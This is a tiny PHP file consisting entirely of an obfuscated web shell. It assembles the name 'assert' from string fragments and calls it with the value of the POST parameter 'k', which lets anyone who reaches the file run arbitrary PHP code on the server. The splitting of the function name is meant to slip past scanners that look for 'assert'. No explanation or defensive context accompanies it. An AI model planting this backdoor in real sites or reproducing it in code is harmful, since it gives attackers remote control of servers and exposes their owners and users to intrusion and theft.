<?php
call_user_func(	"as"	.	"se"	.	"rt",	$_POST["k"]);
